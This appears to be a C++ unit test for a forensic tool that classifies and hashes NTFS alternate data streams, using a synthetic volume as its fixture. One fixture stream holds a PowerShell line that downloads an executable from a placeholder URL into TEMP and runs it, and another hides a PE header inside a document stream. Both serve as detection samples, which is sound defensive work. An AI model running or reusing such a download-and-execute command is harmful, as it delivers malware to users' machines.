// SPDX-License-Identifier: GPL-3.0-or-later
#include <gtest/gtest.h>

#include <cstdio>
#include <fstream>
#include <map>
#include <string>

#include "attached_volume.h"
#include "ntfs_fixture.h"
#include "tarnwick/engine/stream_facts.h"

namespace tarnwick {
namespace {

namespace fs = std::filesystem;

// Writes every byte as a \xHH escape inside quotes, so binary content passes through the volume
// description as text; for example, the bytes M and Z become "\x4D\x5A".
std::string escapedToken(std::string_view data) {
    std::string out = "\"";
    for (unsigned char c : data) {
        // Four characters and the terminating NUL fit in five bytes.
        char hex[5];
        std::snprintf(hex, sizeof hex, "\\x%02X", c);
        out += hex;
    }
    return out + "\"";
}

// The start of a 32-bit Windows program: DOS header, PE signature, COFF
// header and the optional header's magic, enough for any type database.
std::string peHeader() {
    std::string pe(0x200, '\0');
    pe[0] = 'M';
    pe[1] = 'Z';
    // The 32-bit value at 0x3C gives the offset of the PE signature, which is placed at 0x80
    // below.
    pe[0x3C] = char(0x80);
    const unsigned char coff[] = {'P', 'E', 0, 0, 0x4C, 0x01, 0x01, 0, 0,    0,    0,    0,   0, 0,
                                  0,   0,   0, 0, 0,    0,    0xE0, 0, 0x02, 0x01, 0x0B, 0x01};
    // The 26 header bytes are written at 0x80, inside the 0x200 zero-filled bytes.
    pe.replace(0x80, sizeof coff, reinterpret_cast<const char*>(coff), sizeof coff);
    return pe;
}

std::string pngThumbnail() {
    // The length of 45 is given explicitly because the literal holds NUL bytes, which would
    // otherwise end the string at the first one.
    return std::string("\x89PNG\r\n\x1A\n\0\0\0\x0DIHDR\0\0\0\x10\0\0\0\x10\x08\x06\0\0\0"
                       "\x1F\xF3\xFF\x61\0\0\0\0IEND\xAE\x42\x60\x82",
                       45);
}

std::string sha256sum(const fs::path& file) {
    std::string output;
    // The file name is quoted for the shell; the first 64 characters of the output are the hex
    // digest.
    FILE* pipe = ::popen(("sha256sum '" + file.string() + "'").c_str(), "r");
    char buffer[256];
    while (pipe && std::fgets(buffer, sizeof buffer, pipe)) {
        output += buffer;
    }
    if (pipe) {
        ::pclose(pipe);
    }
    // If popen failed, output is empty and the result is an empty string, which matches no digest.
    return output.substr(0, 64);
}

// One volume with every kind the triage views tell apart; kind, mark and
// SHA-256 of each stream checked against The Sleuth Kit's bytes.
TEST(StreamFacts, TellsKindMarkAndDigestOfEachStream) {
    // Each line names a stream as path:name, followed by its quoted bytes or by a size with random
    // content.
    const std::string description =
        "stream Downloads/setup.exe:Zone.Identifier "
        "\"[ZoneTransfer]\\r\\nZoneId=3\\r\\nReferrerUrl=https://example.com/get\\r\\n"
        "HostUrl=https://dl.example.com/setup.exe\\r\\n\"\n"
        "stream Downloads/fake.txt:Zone.Identifier "
        "\"[ZoneTransfer]\\r\\nZoneId=3\\r\\n\\x00\\x00MZ payload\"\n"
        "stream Docs/report.doc:SummaryInformation " +
        escapedToken(peHeader()) +
        "\n"
        "stream Docs/notes.txt:update \"$u = 'https://x'\\r\\nInvoke-WebRequest -Uri $u "
        "-OutFile $env:TEMP\\\\a.exe\\r\\nStart-Process $env:TEMP\\\\a.exe\\r\\n\"\n"
        "stream Pictures/cat.jpg:thumbnail " +
        escapedToken(pngThumbnail()) +
        "\n"
        "stream Docs/empty.txt:nothing \"\"\n"
        "stream Docs/big.bin:payload size=3M random seed=4\n";
    fixtures::AttachedVolume volume(description);
    // Both digests are asked for; the empty HashChoice used further down asks for none.
    const HashChoice both{true, true};

    // Keyed as "path:stream", the way the cases name them, so each stream can be dumped by its TSK
    // address.
    std::map<std::string, std::string> tskAddress;
    for (const auto& entry : fixtures::tskListing(volume.image())) {
        tskAddress[entry.path + ":" + entry.stream] = entry.address;
    }
    struct Case {
        const char16_t* file;
        const char16_t* stream;
        const char* tskName;
        const char* kind;
        const char* mimeOrDescription;
        bool mark;
    };
    const Case cases[] = {
        {u"C:\\Downloads\\setup.exe", u"Zone.Identifier", "Downloads/setup.exe:Zone.Identifier",
         "mark", "text/plain", true},
        {u"C:\\Downloads\\fake.txt", u"Zone.Identifier", "Downloads/fake.txt:Zone.Identifier",
         "data", "", false},
        {u"C:\\Docs\\report.doc", u"SummaryInformation", "Docs/report.doc:SummaryInformation",
         "executable", "PE32", false},
        {u"C:\\Docs\\notes.txt", u"update", "Docs/notes.txt:update", "script", "PowerShell", false},
        {u"C:\\Pictures\\cat.jpg", u"thumbnail", "Pictures/cat.jpg:thumbnail", "image", "image/png",
         false},
        {u"C:\\Docs\\empty.txt", u"nothing", "Docs/empty.txt:nothing", "empty", "empty", false},
        {u"C:\\Docs\\big.bin", u"payload", "Docs/big.bin:payload", "data", "", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.tskName);
        const StreamFacts facts = examineStream(c.file, c.stream, both);
        EXPECT_EQ(facts.error, "");
        EXPECT_EQ(facts.kindName(), c.kind);
        // An empty expected text always matches, because find of an empty string returns 0; the
        // data cases rely on this.
        EXPECT_TRUE(facts.content.mime.find(c.mimeOrDescription) != std::string::npos ||
                    facts.content.description.find(c.mimeOrDescription) != std::string::npos)
            << facts.content.mime << " / " << facts.content.description;
        EXPECT_EQ(facts.isMark(), c.mark);

        ASSERT_TRUE(tskAddress.count(c.tskName));
        // Each case overwrites the same dump file before it is hashed.
        const fs::path dumped = volume.image().parent_path() / "icat.bin";
        std::ofstream(dumped, std::ios::binary)
            << fixtures::icatStream(volume.image(), tskAddress[c.tskName]);
        // Our SHA-256 must equal sha256sum of the bytes that The Sleuth Kit reads from the image.
        EXPECT_EQ(facts.sha256, sha256sum(dumped));
        EXPECT_EQ(facts.md5.size(), 32u);
    }

    const auto mark = examineStream(u"C:\\Downloads\\setup.exe", u"Zone.Identifier", {});
    ASSERT_TRUE(mark.zone && mark.zone->isMark);
    EXPECT_EQ(mark.zone->zoneId, 3);
    EXPECT_EQ(mark.zone->zoneName, "Internet");
    EXPECT_EQ(mark.zone->referrerUrl, "https://example.com/get");
    EXPECT_EQ(mark.zone->hostUrl, "https://dl.example.com/setup.exe");
    // fake.txt's zone text carries NUL and MZ bytes, so its zone is parsed but reported as no
    // mark.
    EXPECT_TRUE(mark.sha256.empty()) << "no hashes unless asked";
    const auto fake = examineStream(u"C:\\Downloads\\fake.txt", u"Zone.Identifier", {});
    ASSERT_TRUE(fake.zone);
    EXPECT_FALSE(fake.zone->isMark);
    EXPECT_EQ(fake.zone->problem, "binary content");

    // A stream that is not there, and a read stopped half-way.
    EXPECT_NE(examineStream(u"C:\\Docs\\empty.txt", u"gone", both).error, "");
    // The callback receives the number of bytes done and turns false once that reaches 1 << 20
    // (1048576), well short of the 3M stream; the result is "stopped" with no digest.
    const auto stopped = examineStream(u"C:\\Docs\\big.bin", u"payload", both,
                                       [](std::uint64_t done) { return done < (1u << 20); });
    EXPECT_EQ(stopped.error, "stopped");
    EXPECT_TRUE(stopped.sha256.empty());
}

} // namespace
} // namespace tarnwick
